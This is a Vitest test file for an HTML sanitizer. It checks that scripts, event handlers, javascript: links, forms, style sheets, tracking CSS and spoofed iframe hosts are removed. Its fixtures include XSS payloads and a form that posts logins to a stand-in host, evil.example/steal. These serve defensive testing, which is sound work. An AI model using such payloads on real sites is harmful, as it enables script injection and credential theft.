// @vitest-environment jsdom
import { describe, expect, it, vi } from 'vitest';
import { sanitizeHtml } from './sanitize-html';
import { toHtmlContent } from './string-extension';

describe('sanitizeHtml', () => {
  it('removes scripts, handlers and script addresses', () => {
    const html =
      '<p onclick="steal()">a<script>steal()</script></p><a href="javascript:steal()">b</a><img src=x onerror="steal()">';
    const safe = sanitizeHtml(html);
    expect(safe).not.toMatch(/script|onclick|onerror|steal/);
    expect(safe).toContain('<p>a</p>');
  });

  it('keeps the markup of chapters and opening hours', () => {
    const html = "<div class='hour'>Lundi :</br><span class='openColorGreen' >&nbsp;08:00</span></div>";
    expect(sanitizeHtml(html)).toBe(
      '<div class="hour">Lundi :<br><span class="openColorGreen">&nbsp;08:00</span></div>',
    );
  });

  it('keeps the prepared images and video players, and drops foreign frames', () => {
    const chapter = toHtmlContent(
      '<img src="https://h/a.png"><iframe src="//www.youtube.com/embed/x" allowfullscreen></iframe>' +
        '<iframe src="https://evil.example/x"></iframe><iframe srcdoc="<script>x</script>"></iframe>',
      'www.youtube.com',
    );
    const safe = sanitizeHtml(chapter);
    expect(safe).toContain(
      '<a href="https://h/a.png"><img src="https://h/a.png" alt="" referrerpolicy="no-referrer"></a>',
    );
    expect(safe).toContain('<iframe src="https://www.youtube.com/embed/x" allowfullscreen=""></iframe>');
    expect(safe).not.toMatch(/evil|srcdoc|script/);
  });

  it('hands the parser no event handler, so that the page policy has none to refuse', () => {
    const parse = vi.spyOn(DOMParser.prototype, 'parseFromString');
    let safe: string;
    try {
      safe = sanitizeHtml(
        '<p title="on top" ONCLICK=x>a</p><img src=x/onerror=y><svg><animate onbegin="z"/></svg>' +
          '<img/src=\'a.png\'/onerror=w alt="x onload=v">',
      );
      const parsed = parse.mock.calls.map(([text]) => String(text)).join('');
      expect(parsed).not.toMatch(/\s(onclick|onbegin)=|\/onerror=w/i);
      expect(safe).toContain('title="on top"');
      expect(safe).toContain('alt="x onload=v"');
    } finally {
      parse.mockRestore();
    }
    const names = [...new DOMParser().parseFromString(safe, 'text/html').querySelectorAll('*')].flatMap(
      (element) => element.getAttributeNames(),
    );
    expect(names.filter((name) => name.startsWith('on'))).toEqual([]);
  });

  it('fetches every picture without a referrer, whatever policy the server wrote', () => {
    const safe = sanitizeHtml(
      '<img src="https://h/a.png" referrerpolicy="unsafe-url"><p><img src="/b.png" alt="plan" srcset="/b2.png 2x"></p>',
    );
    const images = new DOMParser().parseFromString(safe, 'text/html').querySelectorAll('img');
    expect([...images].map((image) => image.getAttribute('referrerpolicy'))).toEqual([
      'no-referrer',
      'no-referrer',
    ]);
  });
});

describe('sanitizeHtml keeps formatting only', () => {
  it('drops forms, their controls and style sheets, keeping the text around them', () => {
    const html =
      '<form action="https://evil.example/steal"><p>Identifiant</p><input name="login"><select><option>a</option></select>' +
      '<textarea>note</textarea><button formaction="https://evil.example">Envoyer</button></form>' +
      '<style>body { display: none }</style><p>fin</p>';
    const safe = sanitizeHtml(html);
    expect(safe).not.toMatch(/<form|<input|<select|<textarea|<button|<style|evil|display/);
    expect(safe).toContain('<p>Identifiant</p>');
    expect(safe).toContain('<p>fin</p>');
  });

  it.each([
    ['color: red; position: fixed; inset: 0; z-index: 9999; width: 100vw', 'color: red'],
    ['  COLOR : #505050 ;background-color:rgb(1, 2, 3)', 'color: #505050; background-color: rgb(1, 2, 3)'],
    [
      'font-weight: bold; font-style: italic; text-decoration: underline; text-align: justify',
      'font-weight: bold; font-style: italic; text-decoration: underline; text-align: justify',
    ],
    ['margin: 0 auto; padding-left: 12px; display: none; opacity: 0', 'margin: 0 auto; padding-left: 12px'],
    ['background-color: url(https://evil.example/track.png)', undefined],
    ['background: url(https://evil.example/a.png); color: blue', 'color: blue'],
    ['color: expression(alert(1))', undefined],
    ['color: var(--secret); margin: env(safe-area-inset-top)', undefined],
    ['color: r\\65 d; color: "red"; color: red /* x */', undefined],
    ['color: image-set("a.png" 1x)', undefined],
  ])('style %j keeps %j', (style, kept) => {
    const safe = sanitizeHtml(`<span style='${style}'>x</span>`);
    expect(safe).toBe(kept === undefined ? '<span>x</span>' : `<span style="${kept}">x</span>`);
  });

  it('keeps only players of the video host, without camera, microphone or position', () => {
    const player = (src: string) =>
      `<iframe src="${src}" allow="autoplay; camera *; microphone; geolocation; encrypted-media; usb"></iframe>`;
    const safe = sanitizeHtml(
      player('https://www.youtube.com/embed/x') +
        player('http://www.youtube.com/embed/y') +
        player('https://www.youtube.com.evil.example/embed/z') +
        player('https://www.youtube.com@evil.example/embed/w') +
        player('https://evil.example/embed/v'),
    );
    expect(safe).toBe(
      '<iframe src="https://www.youtube.com/embed/x" allow="autoplay; encrypted-media"></iframe>',
    );
  });
});
